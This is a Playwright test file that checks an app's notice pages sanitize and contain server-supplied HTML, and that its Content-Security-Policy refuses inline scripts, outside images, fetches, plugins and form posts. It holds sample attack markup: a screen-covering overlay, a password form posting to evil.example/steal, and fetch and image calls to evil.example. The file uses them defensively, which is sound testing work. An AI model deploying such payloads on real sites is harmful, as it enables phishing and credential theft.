import './test-handle'
/**
 * Gateway markup in every place that draws it, and the Content-Security-Policy behind it: what an
 * attacker's markup tries (covering the screen, restyling the app, a form that posts a password
 * off-site, links that replace or close the app) stays inside its own box and does nothing.
 */
import type { Locator } from '@playwright/test'
import { expect, shown, test } from './fixtures'
import { topRoute } from './steps'

const NOTICE = 'pages/message/detail/detail'

/** Markup that tries everything at once. */
const ATTACK = [
  '<div style="position:fixed;inset:0;z-index:99999;background:rgb(255,0,0)" class="van-overlay" id="app">盖住</div>',
  '<style>.nav-bar { display: none !important }</style>',
  '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button>登录</button></form>',
  '<p>正文<a href="https://www.example.edu.cn/news">外部链接</a> <a href="#/pages/mine/mine">站内链接</a></p>',
].join('')

/** The box the markup is drawn in: the parent of its paragraph. */
function markupBox(page: Locator): Locator {
  return page.locator('p', { hasText: '正文' }).first().locator('xpath=..')
}

/** The markup box holds no control or stylesheet, and its parts stay where the page flows them. */
async function expectContained(box: Locator): Promise<void> {
  await expect(box.getByText('盖住')).toBeVisible()
  await expect(box.locator('form, input, button, textarea, select, style, link, [id], [class]')).toHaveCount(0)
  const cover = box.locator('div', { hasText: '盖住' })
  expect(await cover.evaluate((el) => [getComputedStyle(el).position, getComputedStyle(el).zIndex])).toEqual(['static', 'auto'])
  const inner = (await cover.boundingBox())!
  const outer = (await box.boundingBox())!
  expect(inner.x).toBeGreaterThanOrEqual(outer.x)
  expect(inner.y).toBeGreaterThanOrEqual(outer.y)
  expect(inner.x + inner.width).toBeLessThanOrEqual(outer.x + outer.width + 0.5)
}

test('a notice cannot cover the app, restyle it, post a form, or leave or close it through a link', async ({ page, sim, app, context }) => {
  await context.route('https://www.example.edu.cn/**', (route) => route.fulfill({ contentType: 'text/html', body: '<title>外部页面</title>' }))
  await sim.script({ product: 'user', method: 'showMessage', replies: [{ code: 200, body: { code: 200, msg: '', result: { subject: '通知', content: ATTACK } } }] })
  await app.signIn('2')
  await app.open('/pages/message/message')
  await expect(shown(page, 'pages/message/message')).toBeVisible()
  await page.evaluate(() => {
    const handle = window.__tarnvale!
    handle.navigateTo({ url: '/pages/message/detail/detail?id=N1' })
  })
  const detail = shown(page, NOTICE)
  const box = markupBox(detail)
  await expectContained(box)

  // The nav bar is drawn as the app draws it, and its back arrow is what a tap there reaches.
  const back = detail.getByRole('button', { name: '返回' })
  await expect(back).toBeVisible()
  const arrow = (await back.boundingBox())!
  const hit = await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('button')?.getAttribute('aria-label') ?? '', [arrow.x + arrow.width / 2, arrow.y + arrow.height / 2])
  expect(hit).toBe('返回')

  // An in-app link does nothing; a web link opens a new tab that cannot reach back into the app.
  const address = page.url()
  await box.getByText('站内链接').click()
  expect(await topRoute(page)).toBe(NOTICE)
  expect(page.url()).toBe(address)
  const popup = context.waitForEvent('page')
  await box.getByText('外部链接').click()
  const opened = await popup
  await opened.waitForLoadState()
  expect(opened.url()).toBe('https://www.example.edu.cn/news')
  expect(await opened.evaluate(() => window.opener)).toBeNull()
  expect(page.url()).toBe(address)
  expect(await topRoute(page)).toBe(NOTICE)

  await back.click()
  await expect.poll(() => topRoute(page)).toBe('pages/message/message')
})

/** Each place that draws gateway markup, with the reply field the markup arrives in. */
const PLACES: { name: string; role: '1' | '2'; route: string; query?: Record<string, string>; call: string; put(reply: any): void }[] = [
  { name: 'a plan address', role: '1', route: 'pages/sub/Practice/arrange/index', call: 'getMyStusPlanListApp', put: (r) => (r.result[0].address = ATTACK) },
  {
    name: 'a unit place',
    role: '2',
    route: 'pages/sub/Practice/arrangeT/unit/unit',
    query: { yearterm: '2025-2026-1', fom: '1', team_id: 'TM01', sca_id: 'S500' },
    call: 'getMyPraUnitListApp',
    put: (r) => ((Array.isArray(r.result) ? r.result : r.result.list)[0].place = ATTACK),
  },
  { name: 'a sign batch place', role: '2', route: 'pages/sub/Practice/check/check_stu', call: 'toStuCanSignListApp', put: (r) => ((Array.isArray(r.result) ? r.result : r.result.list)[0].place = ATTACK) },
  { name: 'the application terms', role: '2', route: 'pages/sub/Practice/fsApply/fsApply', call: 'applyNoticeApp', put: (r) => (r.result.notice = ATTACK) },
]

for (const place of PLACES) {
  test(`${place.name} is drawn inside its own box, without controls or styles`, async ({ page, app, sim }) => {
    await sim.reset()
    await page.route(`**/${place.call}`, async (route) => {
      const response = await route.fetch()
      const reply = await response.json()
      place.put(reply)
      await route.fulfill({ response, json: reply })
    })
    await app.signIn(place.role)
    await app.open('/' + place.route, place.query)
    await expectContained(markupBox(shown(page, place.route)))
  })
}

test('the policy refuses inline scripts, outside pictures and calls, plugins and form posts', async ({ page, app }) => {
  await app.signIn('2')
  await app.open('/pages/home/home')
  await expect(shown(page, 'pages/home/home')).toBeVisible()
  const address = page.url()
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  expect(policy).toContain("script-src 'self'")
  await page.evaluate(() => {
    const seen: string[] = ((window as unknown as { __refused: string[] }).__refused = [])
    document.addEventListener('securitypolicyviolation', (event) => seen.push(event.effectiveDirective))
    const script = document.createElement('script')
    script.textContent = 'window.__ran = 1'
    document.head.append(script)
    const picture = new Image()
    picture.src = 'https://evil.example/pixel.png'
    document.body.append(picture)
    void fetch('https://evil.example/collect').catch(() => undefined)
    const plugin = document.createElement('embed')
    plugin.src = 'https://evil.example/plugin.swf'
    document.body.append(plugin)
    const form = document.createElement('form')
    form.action = 'https://evil.example/steal'
    form.method = 'post'
    document.body.append(form)
    form.submit()
  })
  await expect
    .poll(() => page.evaluate(() => [...new Set((window as unknown as { __refused: string[] }).__refused)].sort()))
    .toEqual(['connect-src', 'form-action', 'img-src', 'object-src', 'script-src-elem'])
  expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined()
  // The form went nowhere: the app is still the document.
  expect(await page.evaluate(() => [location.href, Boolean(window.__tarnvale)])).toEqual([address, true])
})
